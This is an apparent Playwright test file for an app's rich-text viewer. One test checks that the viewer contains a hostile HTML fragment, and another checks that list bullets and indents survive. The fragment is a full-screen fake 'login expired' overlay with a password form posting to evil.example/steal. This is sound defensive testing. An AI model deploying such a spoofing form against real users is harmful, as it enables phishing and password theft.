// A link to the rich-text viewer is anyone's to build: what it carries stays inside the viewer's box, under the
// app's own bar, and cannot post a form anywhere.
import { expect, shown, test } from './fixtures'

const SPOOF = [
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">',
  '<h1>登录已过期，请重新登录</h1>',
  '<form action="https://evil.example/steal"><input name="pw" placeholder="密码"><button>登录</button></form>',
  '<a href="https://evil.example/">重新登录</a></div>',
].join('')

test('a hostile fragment stays inside the viewer, below the navigation bar, without its form', async ({ page, signIn }) => {
  await signIn(page)
  await page.goto(`/#/pages/common/rich-text-viewer?title=${encodeURIComponent('详情查看')}&content=${encodeURIComponent(SPOOF)}`)
  await expect(shown(page, '登录已过期，请重新登录')).toBeVisible()

  const bar = page.locator('.tv-page__bar').filter({ visible: true })
  await expect(bar).toBeVisible()
  const box = (await bar.boundingBox())!
  // whatever the browser paints at the middle of the bar is the bar itself, not the fragment
  const onTop = await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.tv-page__bar'), [box.x + box.width / 2, box.y + box.height / 2])
  expect(onTop).toBe(true)

  await expect(page.locator('form, input[name="pw"]')).toHaveCount(0)
  const link = page.getByRole('link', { name: /重新登录/ })
  await expect(link).toHaveAttribute('target', '_blank')
  await expect(link).toHaveAttribute('title', '将离开本应用')
})

test('an author\'s lists keep their bullets, numbers and indent', async ({ page, signIn }) => {
  await signIn(page)
  const lists = '<ul><li>带好证件</li><li>按时到场</li></ul><ol><li>登记</li><li>投票</li></ol>'
  await page.goto(`/#/pages/common/rich-text-viewer?title=${encodeURIComponent('详情查看')}&content=${encodeURIComponent(lists)}`)
  await expect(shown(page, '带好证件')).toBeVisible()
  const look = (selector: string) => page.locator(selector).filter({ visible: true }).first()
    .evaluate((el) => ({ marker: getComputedStyle(el).listStyleType, indent: parseFloat(getComputedStyle(el).paddingLeft) > 0 }))
  expect(await look('.rich-text-box ul')).toEqual({ marker: 'disc', indent: true })
  expect(await look('.rich-text-box ol')).toEqual({ marker: 'decimal', indent: true })
})
